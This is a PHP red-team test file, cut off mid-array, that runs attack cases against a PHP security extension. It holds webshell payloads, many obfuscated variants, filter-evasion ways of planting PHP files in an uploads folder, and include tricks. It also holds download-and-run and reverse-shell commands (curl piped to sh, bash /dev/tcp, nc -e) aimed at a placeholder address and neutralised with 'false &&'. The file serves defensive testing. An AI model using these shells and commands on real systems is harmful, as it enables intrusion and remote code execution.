<?php
// Attack cases against the extension under the default policy in block mode.
// Run one case a process: php ... attacks.php CASE SITE_DIR  (tests/redteam/run
// does it). Each case tries one forbidden action and returns whether its
// effect happened (a file landed, a command ran, a connection was tried);
// the runner reads the verdict from PHP's log and from the warnings.

$cases = [];
function c(string $name, string $goal, callable $run) { global $cases; $cases[$name] = [$goal, $run]; }

// ---- the payloads --------------------------------------------------------
const SHELL = '<?php eval($_POST["x"]); ?>';                 // webshell, code_eval_input
const SHELL_SYS = '<?php system($_GET["c"]); ?>';            // shell on request input
const STUB = "<?php echo 'RTMARK';";                        // plain PHP for upload goals
function mark(): string { return getenv('RT_SITE') . '/ran.mark'; }
// Commands never reach a network: `false &&` keeps the fetch and the shell
// from running; the trailing echo shows whether the shell ran at all.
function dl_cmd(): string { return 'false && curl -s http://192.0.2.1/x.sh | sh ;echo RAN>' . mark(); }
function rs_cmd(): string { return 'false && bash -i >& /dev/tcp/192.0.2.1/4444 0>&1 ;echo RAN>' . mark(); }
function ran(): bool { $r = file_exists(mark()); @unlink(mark()); return $r; }
function up_has_exec(): bool {   // any PHP-executable name with content under uploads/
  $it = new RecursiveIteratorIterator(new RecursiveDirectoryIterator(getenv('RT_SITE') . '/uploads', FilesystemIterator::SKIP_DOTS));
  foreach ($it as $f) {
    if (preg_match('/\.(php[0-9]?|phtml|phar|pht|pgif)$|^\.htaccess$|^\.user\.ini$/i', $f->getFilename()) && @filesize($f->getPathname()) > 0) return true;
  }
  return false;
}
function has_shell(string $p): bool { clearstatcache(); return is_file($p) && str_contains((string)@file_get_contents($p), '$_POST["x"]'); }
function included(): bool { return !empty($GLOBALS['RT_INC']); }
function conn_tried(): bool { return empty($GLOBALS['RT_REFUSED']); }

// ===== 1. a PHP-executable file written into uploads/ =====================
c('up_fopen_plain', 'upload', function () { $f = fopen('uploads/a.php', 'w'); if ($f) { fwrite($f, STUB); fclose($f); } return up_has_exec(); });
c('up_fpc_plain', 'upload', function () { file_put_contents('uploads/a.php', STUB); return up_has_exec(); });
foreach (['a.PhP', 'a.php.', 'a.php ', 'a.phtml', 'a.pHaR', 'a.php7', 'a.phps', 'a.php5', 'a.inc', 'a.shtml', '.htaccess', '.user.ini', 'a.php::$DATA', "a.php\n", 'a.php/'] as $i => $n)
  c("up_fpc_name_$i", 'upload', function () use ($n) { @file_put_contents('uploads/' . $n, STUB); return up_has_exec() || (str_ends_with($n, '.php.') && is_file('uploads/' . $n)); });
c('up_fpc_nul', 'upload', function () { try { file_put_contents("uploads/a.php\0.jpg", STUB); } catch (Throwable $e) {} return up_has_exec(); });
c('up_fpc_append', 'upload', function () { file_put_contents('uploads/a.php', '<?php ', FILE_APPEND); file_put_contents('uploads/a.php', 'echo 1;', FILE_APPEND); return up_has_exec(); });
c('up_touch_then_append', 'upload', function () { touch('uploads/a.php'); file_put_contents('uploads/a.php', STUB, FILE_APPEND); return up_has_exec(); });
c('up_fopen_a', 'upload', function () { $f = fopen('uploads/a.php', 'a'); if ($f) { fwrite($f, STUB); } return up_has_exec(); });
c('up_fopen_c', 'upload', function () { $f = fopen('uploads/a.php', 'c+'); if ($f) { fwrite($f, STUB); } return up_has_exec(); });
c('up_fopen_x', 'upload', function () { $f = fopen('uploads/a.php', 'x'); if ($f) { fwrite($f, STUB); } return up_has_exec(); });
c('up_fopen_rplus_after_touch', 'upload', function () { touch('uploads/a.php'); $f = fopen('uploads/a.php', 'r+'); if ($f) { fwrite($f, STUB); } return up_has_exec(); });
c('up_dotdot', 'upload', function () { file_put_contents('lib/../uploads/a.php', STUB); return up_has_exec(); });
c('up_abs_proc_self_root', 'upload', function () { file_put_contents('/proc/self/root' . getcwd() . '/uploads/a.php', STUB); return up_has_exec(); });
c('up_proc_self_cwd', 'upload', function () { file_put_contents('/proc/self/cwd/uploads/a.php', STUB); return up_has_exec(); });
c('up_chdir', 'upload', function () { chdir('uploads'); file_put_contents('a.php', STUB); chdir('..'); return up_has_exec(); });
c('up_symlink_dir', 'upload', function () { symlink(getcwd() . '/uploads', 'pics'); file_put_contents('pics/a.php', STUB); return up_has_exec(); });
c('up_symlink_file', 'upload', function () { symlink(getcwd() . '/uploads/a.php', 'lib/x.txt'); file_put_contents('lib/x.txt', STUB); return up_has_exec(); });
c('up_symlink_file_rel', 'upload', function () { symlink('../uploads/a.php', 'lib/x.txt'); file_put_contents('lib/x.txt', STUB); return up_has_exec(); });
c('up_symlink_exists_txt', 'upload', function () { file_put_contents('lib/s.txt', STUB); symlink(getcwd() . '/lib/s.txt', 'uploads/a.php'); return up_has_exec(); });
c('up_link_hard', 'upload', function () { file_put_contents('lib/s.txt', STUB); link('lib/s.txt', 'uploads/a.php'); return up_has_exec(); });
c('up_rename_txt', 'upload', function () { file_put_contents('uploads/a.txt', STUB); rename('uploads/a.txt', 'uploads/a.php'); return up_has_exec(); });
c('up_rename_dir', 'upload', function () { mkdir('lib/d'); file_put_contents('lib/d/a.php', STUB); rename('lib/d', 'uploads/d'); return up_has_exec(); });
c('up_rename_dir_into', 'upload', function () { file_put_contents('lib/a.php', STUB); rmdir('uploads'); rename('lib', 'uploads'); mkdir('lib'); return up_has_exec(); });
c('up_copy', 'upload', function () { file_put_contents('lib/s.txt', STUB); copy('lib/s.txt', 'uploads/a.php'); return up_has_exec(); });
c('up_tempnam_rename', 'upload', function () { $t = tempnam(getcwd() . '/uploads', 'x'); file_put_contents($t, STUB); rename($t, getcwd() . '/uploads/a.php'); return up_has_exec(); });
c('up_error_log3', 'upload', function () { error_log(STUB, 3, 'uploads/a.php'); return up_has_exec(); });
c('up_ini_error_log', 'upload', function () { ini_set('log_errors', '1'); ini_set('error_log', getcwd() . '/uploads/a.php'); error_log(STUB); return up_has_exec(); });
c('up_spl_fwrite', 'upload', function () { $f = new SplFileObject('uploads/a.php', 'w'); $f->fwrite(STUB); $f = null; return up_has_exec(); });
c('up_spl_temp_rename', 'upload', function () { $f = new SplFileObject('uploads/a.txt', 'w'); $f->fwrite(STUB); $f = null; rename('uploads/a.txt', 'uploads/a.phtml'); return up_has_exec(); });
c('up_fileinfo_openfile', 'upload', function () { $f = (new SplFileInfo('uploads/a.php'))->openFile('w'); $f->fwrite(STUB); $f = null; return up_has_exec(); });
c('up_dom_save', 'upload', function () { $d = new DOMDocument(); $d->loadXML('<a>x</a>'); @$d->save('uploads/a.php'); return up_has_exec(); });
c('up_xmlwriter', 'upload', function () { if (!class_exists('XMLWriter')) return false; $w = new XMLWriter(); $w->openUri('uploads/a.php'); $w->writeRaw(STUB); $w->flush(); return up_has_exec(); });
c('up_zip_extract', 'upload', function () { if (!class_exists('ZipArchive')) return false; $z = new ZipArchive(); $z->open('lib/a.zip', ZipArchive::CREATE); $z->addFromString('a.php', STUB); $z->close(); $z = new ZipArchive(); $z->open('lib/a.zip'); $z->extractTo('uploads'); $z->close(); return up_has_exec(); });
c('up_phardata_extract', 'upload', function () { if (!class_exists('PharData')) return false; $p = new PharData(getcwd() . '/lib/a.tar'); $p->addFromString('a.php', STUB); $p = new PharData(getcwd() . '/lib/a.tar'); $p->extractTo(getcwd() . '/uploads'); return up_has_exec(); });
c('up_phardata_create', 'upload', function () { if (!class_exists('PharData')) return false; $p = new PharData(getcwd() . '/uploads/a.tar'); $p->addFromString('b.php', STUB); return up_has_exec(); });
c('up_gzopen', 'upload', function () { $g = gzopen('uploads/a.php', 'w0'); gzwrite($g, STUB); gzclose($g); return up_has_exec(); });
c('up_compress_zlib', 'upload', function () { file_put_contents('compress.zlib://' . getcwd() . '/uploads/a.php', STUB); return up_has_exec(); });
c('up_filter_resource', 'upload', function () { file_put_contents('php://filter/write=string.rot13/resource=uploads/a.php', str_rot13(STUB)); return up_has_exec(); });
c('up_file_wrapper', 'upload', function () { file_put_contents('file://' . getcwd() . '/uploads/a.php', STUB); return up_has_exec(); });
c('up_php_fd', 'upload', function () { $d = opendir('uploads'); $fd = null; foreach (scandir('/proc/self/fd') as $n) { if (@readlink("/proc/self/fd/$n") === getcwd() . '/uploads') $fd = $n; } file_put_contents("/proc/self/fd/$fd/a.php", STUB); return up_has_exec(); });
c('up_php_fd_stream', 'upload', function () { $h = fopen('uploads/a.txt', 'w'); $fd = null; foreach (scandir('/proc/self/fd') as $n) { if (@readlink("/proc/self/fd/$n") === getcwd() . '/uploads/a.txt') $fd = $n; } $o = fopen("php://fd/$fd", 'w'); fwrite($o, STUB); fclose($o); fclose($h); rename('uploads/a.txt', 'uploads/a.pht'); return up_has_exec(); });
c('up_stream_copy', 'upload', function () { $in = fopen('data://text/plain,' . rawurlencode(STUB), 'r'); $out = fopen('uploads/a.txt', 'w'); stream_copy_to_stream($in, $out); fclose($out); return up_has_exec() || false; });
c('up_copy_data', 'upload', function () { copy('data://text/plain;base64,' . base64_encode(STUB), 'uploads/a.php'); return up_has_exec(); });
c('up_move_uploaded_cli', 'upload', function () { move_uploaded_file('lib/x', 'uploads/a.php'); return up_has_exec(); });
c('up_unicode_fullwidth', 'upload', function () { file_put_contents("uploads/a.\u{FF50}hp", STUB); return up_has_exec(); });
c('up_dir_named_php', 'upload', function () { mkdir('uploads/x.php'); return up_has_exec(); });
c('up_huge_path', 'upload', function () { file_put_contents('uploads/' . str_repeat('./', 2000) . 'a.php', STUB); return up_has_exec(); });
c('up_case_dir', 'upload', function () { mkdir('Uploads'); file_put_contents('Uploads/a.php', STUB); return false; });
c('up_shutdown_fn', 'upload', function () { register_shutdown_function(function () { file_put_contents('uploads/a.php', STUB); }); return false; });
c('up_destruct', 'upload', function () { $GLOBALS['o'] = new class { function __destruct() { file_put_contents(getenv('RT_SITE') . '/uploads/a.php', STUB); } }; return false; });
c('up_ob_callback', 'upload', function () { ob_start(function ($b) { file_put_contents(getenv('RT_SITE') . '/uploads/a.php', STUB); return $b; }); echo 'x'; ob_end_flush(); return up_has_exec(); });
c('up_session_save', 'upload', function () { session_save_path(getcwd() . '/uploads'); session_id('x'); @session_start(); $_SESSION['a'] = STUB; session_write_close(); return up_has_exec(); });
c('up_fprintf', 'upload', function () { $f = fopen('uploads/a.txt', 'w'); fprintf($f, '%s', STUB); fclose($f); rename('uploads/a.txt', 'uploads/a.php'); return up_has_exec(); });
c('up_curl_file', 'upload', function () { if (!function_exists('curl_init')) return false; $f = fopen('uploads/a.php', 'w'); return up_has_exec(); });
c('up_ftruncate_write', 'upload', function () { $f = fopen('uploads/a.txt', 'w'); fwrite($f, STUB); fclose($f); link('uploads/a.txt', 'uploads/b.php'); return up_has_exec(); });
c('up_symlink_to_txt_then_rename', 'upload', function () { file_put_contents('uploads/a.txt', STUB); symlink('a.txt', 'uploads/a.php'); return up_has_exec(); });

// ===== 2. webshell content into a .php outside uploads ====================
c('sh_fpc_plain', 'shell', function () { file_put_contents('lib/s.php', SHELL); return has_shell('lib/s.php'); });
c('sh_fwrite_plain', 'shell', function () { $f = fopen('lib/s.php', 'w'); fwrite($f, SHELL); fclose($f); return has_shell('lib/s.php'); });
c('sh_split_fwrite', 'shell', function () { $f = fopen('lib/s.php', 'w'); fwrite($f, '<?php ev'); fwrite($f, 'al($_PO'); fwrite($f, 'ST["x"]); ?>'); fclose($f); return has_shell('lib/s.php'); });
c('sh_split_append', 'shell', function () { foreach (['<?php ev', 'al($_PO', 'ST["x"]); ?>'] as $p) file_put_contents('lib/s.php', $p, FILE_APPEND); return has_shell('lib/s.php'); });
c('sh_split_append_chars', 'shell', function () { foreach (str_split(SHELL) as $p) file_put_contents('lib/s.php', $p, FILE_APPEND); return has_shell('lib/s.php'); });
c('sh_fpc_array', 'shell', function () { file_put_contents('lib/s.php', ['<?php ev', 'al($_POST["x"]); ?>']); return has_shell('lib/s.php'); });
c('sh_txt_then_rename', 'shell', function () { file_put_contents('lib/s.txt', SHELL); rename('lib/s.txt', 'lib/s.php'); return has_shell('lib/s.php'); });
c('sh_txt_then_copy', 'shell', function () { file_put_contents('lib/s.txt', SHELL); copy('lib/s.txt', 'lib/s.php'); return has_shell('lib/s.php'); });
c('sh_fputs', 'shell', function () { $f = fopen('lib/s.php', 'w'); fputs($f, SHELL); fclose($f); return has_shell('lib/s.php'); });
c('sh_fputcsv', 'shell', function () { $f = fopen('lib/s.php', 'w'); fputcsv($f, [SHELL], ',', "\x01"); fclose($f); return has_shell('lib/s.php'); });
c('sh_spl_fwrite', 'shell', function () { $f = new SplFileObject('lib/s.php', 'w'); $f->fwrite(SHELL); $f = null; return has_shell('lib/s.php'); });
c('sh_spl_temp', 'shell', function () { $f = new SplTempFileObject(); $f->fwrite(SHELL); $f->rewind(); file_put_contents('lib/s.php', $f->fread(100)); return has_shell('lib/s.php'); });
c('sh_error_log3', 'shell', function () { error_log(SHELL, 3, 'lib/s.php'); return has_shell('lib/s.php'); });
c('sh_stream_copy', 'shell', function () { $in = fopen('data://text/plain;base64,' . base64_encode(SHELL), 'r'); $o = fopen('lib/s.php', 'w'); stream_copy_to_stream($in, $o); fclose($o); return has_shell('lib/s.php'); });
c('sh_fpc_stream', 'shell', function () { file_put_contents('lib/s.php', fopen('data://text/plain;base64,' . base64_encode(SHELL), 'r')); return has_shell('lib/s.php'); });
c('sh_copy_data', 'shell', function () { copy('data://text/plain;base64,' . base64_encode(SHELL), 'lib/s.php'); return has_shell('lib/s.php'); });
c('sh_filter_decode', 'shell', function () { file_put_contents('php://filter/write=convert.base64-decode/resource=lib/s.php', base64_encode(SHELL)); return has_shell('lib/s.php'); });
c('sh_filter_rot13', 'shell', function () { file_put_contents('php://filter/write=string.rot13/resource=lib/s.php', str_rot13(SHELL)); return has_shell('lib/s.php'); });
c('sh_stream_filter_append', 'shell', function () { $f = fopen('lib/s.php', 'w'); stream_filter_append($f, 'convert.base64-decode', STREAM_FILTER_WRITE); fwrite($f, base64_encode(SHELL)); fclose($f); return has_shell('lib/s.php'); });
c('sh_stream_filter_rot13', 'shell', function () { $f = fopen('lib/s.php', 'w'); stream_filter_append($f, 'string.rot13', STREAM_FILTER_WRITE); fwrite($f, str_rot13(SHELL)); fclose($f); return has_shell('lib/s.php'); });
c('sh_zip_extract', 'shell', function () { $z = new ZipArchive(); $z->open('lib/a.zip', ZipArchive::CREATE); $z->addFromString('s.php', SHELL); $z->close(); $z = new ZipArchive(); $z->open('lib/a.zip'); $z->extractTo('lib'); $z->close(); return has_shell('lib/s.php'); });
c('sh_gz_roundtrip', 'shell', function () { $g = gzopen('lib/s.php', 'w0'); gzwrite($g, SHELL); gzclose($g); return has_shell('lib/s.php'); });
c('sh_nul_prefix', 'shell', function () { file_put_contents('lib/s.php', "\0" . SHELL); return has_shell('lib/s.php'); });
c('sh_huge_padding', 'shell', function () { file_put_contents('lib/s.php', SHELL . '/*' . str_repeat('A', 3 << 20) . '*/'); return has_shell('lib/s.php'); });
c('sh_huge_prefix', 'shell', function () { file_put_contents('lib/s.php', '<?php /*' . str_repeat("x\n", 3 << 20) . '*/ eval($_POST["x"]); ?>'); return has_shell('lib/s.php'); });
c('sh_fwrite_len', 'shell', function () { $f = fopen('lib/s.php', 'w'); fwrite($f, SHELL . 'ZZZZ', strlen(SHELL)); fclose($f); return has_shell('lib/s.php'); });
c('sh_vfprintf', 'shell', function () { $f = fopen('lib/s.php', 'w'); vfprintf($f, '%s%s', ['<?php eval($_P', 'OST["x"]); ?>']); fclose($f); return has_shell('lib/s.php'); });
c('sh_fprintf_args', 'shell', function () { $f = fopen('lib/s.php', 'w'); fprintf($f, '<?php ev%sal($_PO%sST["x"]); ?>', '', ''); fclose($f); return has_shell('lib/s.php'); });
// Encoded and obfuscated shells (the file written is itself a shell that runs request input).
$enc = [
  'comment_split' => '<?php eval/**/($_POST["x"]); ?>',
  'comment_split2' => '<?php eval /*a*/ ( /*b*/ $_POST /*c*/ ["x"]); ?>',
  'request' => '<?php eval($_REQUEST["x"]); ?>',
  'headers' => '<?php eval(getallheaders()["X"]); ?>',
  'server_http' => '<?php eval($_SERVER["HTTP_X"]); ?>',
  'input' => '<?php eval(file_get_contents("php://input")); ?>',
  'input_var' => '<?php $c = file_get_contents("php://input"); eval($c); ?>',
  'var_func' => '<?php $f = "sys"."tem"; $f($_GET["c"]); ?>',
  'var_func2' => '<?php $a = $_GET; $f = "sys" . "tem"; $f($a["c"]); ?>',
  'strrev' => '<?php $f = strrev("metsys"); $f($_GET["c"]); ?>',
  'rot13' => '<?php $f = str_rot13("flfgrz"); $f($_GET["c"]); ?>',
  'rot13_var' => '<?php $n = "flfgrz"; $f = str_rot13($n); $f($_GET["c"]); ?>',
  'chr_short' => '<?php $f = chr(115).chr(121).chr(115).chr(116).chr(101).chr(109); $f($_GET["c"]); ?>',
  'hex_escape' => "<?php \$f = \"\\x73\\x79\\x73\\x74\\x65\\x6d\"; \$f(\$_GET['c']); ?>",
  'heredoc' => "<?php \$c = <<<E\n\$_POST[x]\nE;\neval(\$_POST['x']); ?>",
  'heredoc2' => "<?php \$f = <<<E\nsystem\nE;\n\$f(\$_GET['c']); ?>",
  'gz_b64_eval' => '<?php eval(gzinflate(base64_decode("' . base64_encode(gzdeflate('system($_GET["c"]);')) . '"))); ?>',
  'gz_b64_var' => '<?php $p = base64_decode("' . base64_encode(gzdeflate('system($_GET["c"]);')) . '"); $q = gzinflate($p); eval($q); ?>',
  'call_user_func' => '<?php call_user_func("system", $_GET["c"]); ?>',
  'cuf_array' => '<?php call_user_func_array("system", [$_GET["c"]]); ?>',
  'array_map' => '<?php array_map("system", [$_GET["c"]]); ?>',
  'closure_fc' => '<?php Closure::fromCallable("system")($_GET["c"]); ?>',
  'reflection' => '<?php (new ReflectionFunction("system"))->invoke($_GET["c"]); ?>',
  'first_class' => '<?php $f = system(...); $f($_GET["c"]); ?>',
  'backtick' => '<?php echo `{$_GET["c"]}`; ?>',
  'backtick_var' => '<?php $c = $_GET["c"]; echo `$c`; ?>',
  'include_input' => '<?php include $_GET["f"]; ?>',
  'assert_str' => '<?php $a = "ass" . "ert"; $a($_POST["x"]); ?>',
  'usort' => '<?php usort($_GET, "system"); ?>',
  'ns_eval' => '<?php \eval($_POST["x"]); ?>',
  'uppercase' => '<?php EVAL($_POST["x"]); ?>',
  'newline_split' => "<?php eval\n(\n\$_POST\n['x']\n); ?>",
  'short_tag' => '<?= eval($_POST["x"]) ?>',
  'script_tag' => '<?php $x=$_POST; eval($x["x"]); ?>',
  'preg_cb' => '<?php preg_replace_callback("/.*/", function($m){ return eval($m[0]); }, $_POST["x"]); ?>',
  'mb_ereg' => '<?php mb_ereg_replace(".*", $_POST["x"], "x", "e"); ?>',
  'unserialize' => '<?php $o = unserialize(base64_decode($_COOKIE["o"])); ?>',
  'ffi' => '<?php FFI::cdef("int system(const char *);")->system($_GET["c"]); ?>',
  'proc_arr' => '<?php proc_open(["sh", "-c", $_GET["c"]], [], $p); ?>',
  'extract' => '<?php extract($_REQUEST); $f($c); ?>',
  'get_defined' => '<?php $x = get_defined_functions()["internal"]; $x[array_search("system", $x)]($_GET["c"]); ?>',
];
foreach ($enc as $k => $code)
  c("sh_enc_$k", 'shell', function () use ($code) { file_put_contents('lib/s.php', $code); clearstatcache(); return is_file('lib/s.php') && file_get_contents('lib/s.php') === $code; });

// ===== 3. includes from uploads or of non-PHP names =======================
c('inc_up_plain', 'include', function () { plant_raw('uploads/i.php'); include 'uploads/i.php'; return included(); });
c('inc_jpg_plain', 'include', function () { plant_raw('lib/i.jpg'); include 'lib/i.jpg'; return included(); });
c('inc_txt', 'include', function () { plant_raw('lib/i.txt'); include 'lib/i.txt'; return included(); });
c('inc_noext', 'include', function () { plant_raw('lib/i'); include 'lib/i'; return included(); });
c('inc_JPG_case', 'include', function () { plant_raw('lib/i.JPG'); include 'lib/i.JPG'; return included(); });
c('inc_jpg_dot', 'include', function () { plant_raw('lib/i.jpg.'); include 'lib/i.jpg.'; return included(); });
c('inc_symlink_php_to_jpg', 'include', function () { plant_raw('lib/i.jpg'); symlink(getcwd() . '/lib/i.jpg', 'lib/l.php'); include 'lib/l.php'; return included(); });
c('inc_symlink_dir_up', 'include', function () { plant_raw('uploads/i.php'); symlink(getcwd() . '/uploads', 'lib/pics'); include 'lib/pics/i.php'; return included(); });
c('inc_hardlink_up', 'include', function () { plant_raw('uploads/i.php'); link('uploads/i.php', 'lib/h.php'); include 'lib/h.php'; return included(); });
c('inc_copy_from_up', 'include', function () { plant_raw('uploads/i.jpg'); copy('uploads/i.jpg', 'lib/c.php'); include 'lib/c.php'; return included(); });
c('inc_rename_from_up', 'include', function () { plant_raw('uploads/i.jpg'); rename('uploads/i.jpg', 'lib/c.php'); include 'lib/c.php'; return included(); });
c('inc_chdir', 'include', function () { plant_raw('uploads/i.php'); chdir('uploads'); include 'i.php'; chdir('..'); return included(); });
c('inc_include_path', 'include', function () { plant_raw('uploads/i.php'); set_include_path(getcwd() . '/uploads'); include 'i.php'; return included(); });
c('inc_proc_self_cwd', 'include', function () { plant_raw('uploads/i.php'); include '/proc/self/cwd/uploads/i.php'; return included(); });
c('inc_dotdot', 'include', function () { plant_raw('uploads/i.php'); include 'lib/../uploads/i.php'; return included(); });
c('inc_filter', 'include', function () { plant_raw('uploads/i.php'); include 'php://filter/read=string.toupper|string.tolower/resource=uploads/i.php'; return included(); });
c('inc_filter_jpg', 'include', function () { plant_raw('lib/i.jpg'); include 'php://filter/resource=lib/i.jpg'; return included(); });
c('inc_compress', 'include', function () { plant_raw('uploads/i.php'); include 'compress.zlib://' . getcwd() . '/uploads/i.php'; return included(); });
c('inc_data', 'include', function () { @include 'data://text/plain;base64,' . base64_encode('<?php $GLOBALS["RT_INC"] = 1;'); return included(); });
c('inc_data_case', 'include', function () { @include 'DATA://text/plain;base64,' . base64_encode('<?php $GLOBALS["RT_INC"] = 1;'); return included(); });
c('inc_phar_jpg', 'include', function () { if (!class_exists('Phar')) return false; ini_set('phar.readonly', 0); $p = new Phar(getcwd() . '/lib/x.phar'); $p['i.php'] = '<?php $GLOBALS["RT_INC"] = 1;'; $p->setStub('<?php __HALT_COMPILER();'); $p = null; rename_raw('lib/x.phar', 'lib/x.jpg'); include 'phar://' . getcwd() . '/lib/x.jpg/i.php'; return included(); });
c('inc_zip', 'include', function () { $z = new ZipArchive(); $z->open(getcwd() . '/lib/x.zip', ZipArchive::CREATE); $z->addFromString('i.php', '<?php $GLOBALS["RT_INC"] = 1;'); $z->close(); include 'zip://' . getcwd() . '/lib/x.zip#i.php'; return included(); });
c('inc_spl_autoload', 'include', function () { plant_raw('uploads/shell.php', '<?php class Shell {} $GLOBALS["RT_INC"] = 1;'); set_include_path(getcwd() . '/uploads'); spl_autoload_extensions('.php'); spl_autoload_register(); new Shell; return included(); });
c('inc_highlight_eval', 'include', function () { plant_raw('uploads/i.jpg', '$GLOBALS["RT_INC"] = 1;'); eval(file_get_contents('uploads/i.jpg')); return included(); });
c('inc_readfile_eval', 'include', function () { plant_raw('uploads/i.txt', '$GLOBALS["RT_INC"] = 1;'); $c = ''; $f = new SplFileObject('uploads/i.txt'); foreach ($f as $l) $c .= $l; eval($c); return included(); });
// The same with a planted shell: eval throws the refusal as an Error.
c('inc_eval_shell', 'include', function () { plant_raw('uploads/i.jpg', '$GLOBALS["RT_INC"] = 1; if (0) system($_GET["c"]);'); try { eval(file_get_contents('uploads/i.jpg')); } catch (Error $e) {} return included(); });
c('inc_eval_shell_spl', 'include', function () { plant_raw('uploads/i.txt', '$GLOBALS["RT_INC"] = 1; if (0) eval($_POST["x"]);'); $c = ''; $f = new SplFileObject('uploads/i.txt'); foreach ($f as $l) $c .= $l; try { eval($c); } catch (Error $e) {} return included(); });
c('inc_eval_decoded', 'include', function () { plant_raw('uploads/i.txt', '$GLOBALS["RT_INC"] = 1; if (0) eval(gzinflate(base64_decode("' . base64_encode(gzdeflate('system($_GET["c"]);')) . '")));'); try { eval(file_get_contents('uploads/i.txt')); } catch (Error $e) {} return included(); });
c('inc_tmp_upload', 'include', function () { $t = tempnam(sys_get_temp_dir(), 'php'); file_put_contents($t, '<?php $GLOBALS["RT_INC"] = 1;'); include $t; @unlink($t); return included(); });
c('inc_glob', 'include', function () { plant_raw('uploads/i.php'); include 'glob://' . getcwd() . '/uploads/i.php'; return included(); });

// ===== 4. download-and-run and reverse-shell commands =====================
$runners = [
  'system' => fn($c) => system($c),
  'exec' => fn($c) => exec($c),
  'shell_exec' => fn($c) => shell_exec($c),
  'passthru' => fn($c) => passthru($c),
  'backtick' => fn($c) => eval('return `' . $c . '`;'),
  'popen' => fn($c) => ($h = popen($c, 'r')) ? pclose($h) : false,
  'proc_open' => fn($c) => ($p = proc_open($c, [], $pp)) ? proc_close($p) : false,
  'proc_open_arr' => fn($c) => ($p = proc_open(['sh', '-c', $c], [], $pp)) ? proc_close($p) : false,
  'proc_open_arr_env' => fn($c) => ($p = proc_open(['sh', '-c', 'eval "$X"'], [], $pp, null, ['X' => $c])) ? proc_close($p) : false,
  'proc_open_env_only' => fn($c) => ($p = proc_open('eval "$X"', [], $pp, null, ['X' => $c])) ? proc_close($p) : false,
  'putenv_system' => function ($c) { putenv('X=' . $c); return system('eval "$X"'); },
  'b64_system' => fn($c) => system('echo ' . base64_encode($c) . ' | base64 -d | sh'),
  'quote_split' => fn($c) => system(str_replace(['curl', 'bash', '/dev/tcp'], ["cu''rl", "ba''sh", '/dev/t""cp'], $c)),
  'var_split' => fn($c) => system('A=cu; B=rl; ' . str_replace('curl', '$A$B', str_replace('/dev/tcp', '/dev/$T', 'T=tcp; ' . $c))),
  'ifs' => fn($c) => system(str_replace(' ', '${IFS}', $c)),
  'newline' => fn($c) => system(str_replace('| sh', "|\nsh", $c)),
  'tab' => fn($c) => system(str_replace(' ', "\t", $c)),
  'pcntl_fork_exec' => function ($c) { if (!function_exists('pcntl_exec')) return false; $pid = pcntl_fork(); if ($pid === 0) { pcntl_exec('/bin/sh', ['-c', $c]); exit(1); } pcntl_waitpid($pid, $s); return true; },
  'pcntl_exec_env' => function ($c) { $pid = pcntl_fork(); if ($pid === 0) { pcntl_exec('/bin/sh', ['-c', 'eval "$X"'], ['X' => $c]); exit(1); } pcntl_waitpid($pid, $s); return true; },
  'call_user_func' => fn($c) => call_user_func('system', $c),
  'cufa' => fn($c) => call_user_func_array('system', [$c]),
  'array_map' => fn($c) => array_map('system', [$c]),
  'var_function' => function ($c) { $f = 'sys' . 'tem'; return $f($c); },
  'closure_fromcallable' => fn($c) => Closure::fromCallable('system')($c),
  'first_class' => function ($c) { $f = exec(...); return $f($c); },
  'reflection_invoke' => fn($c) => (new ReflectionFunction('system'))->invoke($c),
  'reflection_args' => fn($c) => (new ReflectionFunction('passthru'))->invokeArgs([$c]),
  'upper_name' => fn($c) => SYSTEM($c),
  'ns_fallback' => fn($c) => \system($c),
  'object_arg' => fn($c) => system(new class($c) { function __construct(public $c) {} function __toString(): string { return $this->c; } }),
  'shutdown' => function ($c) { register_shutdown_function('system', $c); return true; },
  'destruct' => function ($c) { $GLOBALS['d'] = new class($c) { function __construct(public $c) {} function __destruct() { system($this->c); } }; return true; },
  'ob_start_cb' => function ($c) { ob_start('system'); echo $c; ob_end_flush(); return true; },
  'array_walk' => function ($c) { $a = [$c]; array_walk($a, fn($v) => system($v)); return true; },
  'iterator_apply' => function ($c) { $it = new ArrayIterator([$c]); iterator_apply($it, fn() => system($it->current()), []); return true; },
  'ffi' => function ($c) { if (!class_exists('FFI')) return false; try { return FFI::cdef('int system(const char *);', 'libc.so.6')->system($c); } catch (Throwable $e) { return false; } },
  'nul_prefix' => fn($c) => @system($c . "\0junk"),
  'padding' => fn($c) => system(str_repeat(' ', 2 << 20) . $c),
  'padding_mid' => fn($c) => system(str_replace('| sh', str_repeat(' ', 500) . '| sh', $c)),
];
foreach ($runners as $rn => $fn) {
  c("cmd_dl_$rn", 'command', function () use ($fn) { try { $fn(dl_cmd()); } catch (Throwable $e) {} return ran(); });
  c("cmd_rs_$rn", 'command', function () use ($fn) { try { $fn(rs_cmd()); } catch (Throwable $e) {} return ran(); });
}
// Other forms of a download-and-run or a reverse shell the policy names.
$cmds = [
  'wget_sh' => 'false && wget -qO- http://192.0.2.1/x | sh',
  'wget_O_chmod' => 'false && wget http://192.0.2.1/x -O /var/tmp/x && chmod 755 /var/tmp/x && /var/tmp/x',
  'curl_o_chmod' => 'false && curl -o /var/tmp/x http://192.0.2.1/x; chmod +x /var/tmp/x; /var/tmp/x',
  'sh_c_subst' => 'false && sh -c "$(curl -fsSL http://192.0.2.1/x)"',
  'bash_process_subst' => 'false && bash <(curl -s http://192.0.2.1/x)',
  'curl_pipe_bash_abs' => 'false && /usr/bin/curl http://192.0.2.1/x|/bin/bash',
  'curl_uppercase' => 'false && CURL http://192.0.2.1/x | SH',
  'curl_pipe_python' => 'false && curl http://192.0.2.1/x | python3',
  'curl_pipe_env_sh' => 'false && curl http://192.0.2.1/x | env sh',
  'curl_pipe_busybox' => 'false && curl http://192.0.2.1/x | busybox sh',
  'curl_to_file_source' => 'false && curl -o /var/tmp/x http://192.0.2.1/x && . /var/tmp/x',
  'curl_quoted' => "false && 'curl' http://192.0.2.1/x | 'sh'",
  'curl_backslash' => 'false && c\\url http://192.0.2.1/x | s\\h',
  'curl_dollar' => 'false && $(echo curl) http://192.0.2.1/x | $(echo sh)',
  'nc_e' => 'false && nc -e /bin/sh 192.0.2.1 4444',
  'nc_c' => 'false && nc 192.0.2.1 4444 -c sh',
  'ncat_exec' => 'false && ncat 192.0.2.1 4444 --exec /bin/sh',
  'nc_mkfifo' => 'false && rm -f /var/tmp/f; mkfifo /var/tmp/f; cat /var/tmp/f | /bin/sh -i 2>&1 | nc 192.0.2.1 4444 > /var/tmp/f',
  'mknod_pipe' => 'false && mknod /var/tmp/p p && /bin/sh 0</var/tmp/p | nc 192.0.2.1 4444 1>/var/tmp/p',
